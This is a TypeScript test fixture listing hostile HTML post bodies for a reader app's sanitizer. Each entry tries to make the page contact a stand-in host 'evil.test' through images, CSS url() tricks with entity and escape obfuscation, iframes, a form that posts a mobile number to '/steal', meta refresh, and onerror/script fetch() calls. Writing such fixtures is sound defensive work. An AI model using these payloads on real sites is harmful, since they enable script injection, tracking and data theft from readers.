/**
 * Post bodies that try to make the reader's app fetch from another host (`evil.test` stands for any
 * host that is not the API server or a picture host), or to run, send or go somewhere.
 */
export const EVIL = 'evil.test';

export const HOSTILE_POST_HTML: readonly string[] = [
  `<img src="http://${EVIL}/a.png">`,
  `<img src="https://${EVIL}/a.png">`,
  `<img src="//${EVIL}/a.png">`,
  `<img srcset="https://${EVIL}/a.png 1x, https://${EVIL}/b.png 2x" src="/static/placeholder.png">`,
  `<picture><source srcset="https://${EVIL}/a.webp"><img src="/static/placeholder.png"></picture>`,
  `<video src="https://${EVIL}/v.mp4" autoplay></video>`,
  `<video poster="https://${EVIL}/p.png"><source src="https://${EVIL}/v.mp4"></video>`,
  `<audio src="https://${EVIL}/a.mp3" autoplay></audio>`,
  `<p style="background:url(https://${EVIL}/bg.png)">背景</p>`,
  `<p style="background-image:URL( 'http://${EVIL}/bg.png' )">大写</p>`,
  `<p style="background:u&#x72;l(https://${EVIL}/e.png)">实体</p>`,
  `<p style="background:\\75 rl(https://${EVIL}/esc.png)">转义</p>`,
  `<p style="background-image:image-set('https://${EVIL}/set.png' 1x)">集合</p>`,
  `<p>正文</p><style>body{background:url("https://${EVIL}/css.png")}</style>`,
  `<style>@import "https://${EVIL}/x.css";</style><p>导入</p>`,
  `<style>@font-face{font-family:x;src:url(https://${EVIL}/f.woff)}p{font-family:x}</style><p>字体</p>`,
  `<table background="https://${EVIL}/t.png"><tr><td>表格</td></tr></table>`,
  `<svg><image href="https://${EVIL}/s.png"></image></svg>`,
  `<link rel="stylesheet" href="https://${EVIL}/l.css"><p>链接</p>`,
  `<iframe src="https://${EVIL}/f.html"></iframe>`,
  `<object data="https://${EVIL}/o.swf"></object><embed src="https://${EVIL}/e.swf">`,
  `<form action="https://${EVIL}/steal"><input name="mobile"><button>提交</button></form>`,
  `<meta http-equiv="refresh" content="0;url=https://${EVIL}/">`,
  `<img src="x" onerror="fetch('https://${EVIL}/js')"><script>fetch('https://${EVIL}/js2')</script>`,
  `<a href="https://${EVIL}/go" ping="https://${EVIL}/ping">去看看</a>`,
];
